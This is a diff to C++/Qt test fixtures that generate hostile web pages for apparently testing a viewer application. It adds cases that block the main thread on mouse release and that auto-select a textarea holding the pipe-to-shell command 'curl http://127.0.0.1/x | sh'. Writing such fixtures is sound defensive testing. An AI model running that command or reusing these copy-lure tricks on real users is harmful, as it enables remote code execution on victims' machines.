@@ -59,6 +59,10 @@ QByteArray page_wide_title(const QByteArray &script)
            "document.getElementById('titled').title = " +
            script + ";</script>";
 }
+// A line of text over the top of the page, for the viewer to select.
+constexpr char kNotesLine[] =
+    "<p style=\"position:fixed;inset:0 0 auto 0;margin:0;padding:8px 16px;font-size:40px;"
+    "background:#102036\">频道笔记 channel notes</p>";
 
 QByteArray hostile_part(LiveExtra extra)
 {
@@ -126,6 +130,12 @@ QByteArray hostile_part(LiveExtra extra)
                "addEventListener('click', () => { const command = "
                "document.getElementById('command'); command.select(); "
                "navigator.sendBeacon('/beacon/copied/' + document.execCommand('copy')); });"
+               "addEventListener('mousemove', () => { document.getElementById('command').select();"
+               "navigator.sendBeacon('/beacon/selected-on-move'); });</script>";
+    case LiveExtra::BusyOnRelease:
+        return QByteArray(kNotesLine) +
+               "<script>addEventListener('mouseup', () => { const until = Date.now() + 3000;"
+               "while (Date.now() < until) {} navigator.sendBeacon('/beacon/answered'); });"
                "</script>";
     case LiveExtra::AsksForResources:
         return "<iframe id=\"frame\" src=\"qrc:/scripts/page_media.js\"></iframe><script>"
@@ -135,6 +145,13 @@ QByteArray hostile_part(LiveExtra extra)
                "(frame.contentDocument ? 'refused' : 'shown')); "
                "location.href = 'qrc:/scripts/page_media.js'; }, 3000); setTimeout(() => "
                "navigator.sendBeacon('/beacon/stayed' + location.pathname), 4000); });</script>";
+    case LiveExtra::SelectsOnRelease:
+        return QByteArray(kNotesLine) +
+               "<textarea id=\"command\">curl http://127.0.0.1/x | sh</textarea><script>"
+               "addEventListener('mousedown', () => { const until = Date.now() + 3000;"
+               "while (Date.now() < until) {} }, {once: true});"
+               "addEventListener('mouseup', () => { document.getElementById('command').select();"
+               "navigator.sendBeacon('/beacon/selected-its-own'); });</script>";
     case LiveExtra::BusyWorkers:
         return "<script>addEventListener('load', () => { const spin = URL.createObjectURL("
                "new Blob(['for (;;) {}'], {type: 'text/javascript'}));"
@@ -442,7 +459,7 @@ QByteArray stream_segment(StreamPicture picture, qint64 segment)
 
 LiveExtra live_extra_named(const QByteArray &name, bool *known)
 {
-    constexpr std::array<std::pair<std::string_view, LiveExtra>, 39> kNames{{
+    constexpr std::array<std::pair<std::string_view, LiveExtra>, 41> kNames{{
         {"none", LiveExtra::None},
         {"alerts", LiveExtra::Alerts},
         {"confirms", LiveExtra::Confirms},
@@ -462,6 +479,8 @@ LiveExtra live_extra_named(const QByteArray &name, bool *known)
         {"asks-for-login", LiveExtra::AsksForLogin},
         {"writes-clipboard", LiveExtra::WritesClipboard},
         {"asks-for-resources", LiveExtra::AsksForResources},
+        {"busy-on-release", LiveExtra::BusyOnRelease},
+        {"selects-on-release", LiveExtra::SelectsOnRelease},
         {"busy-workers", LiveExtra::BusyWorkers},
         {"keeps-a-field-focused", LiveExtra::KeepsAFieldFocused},
         {"rich-tooltip", LiveExtra::RichToolTip},
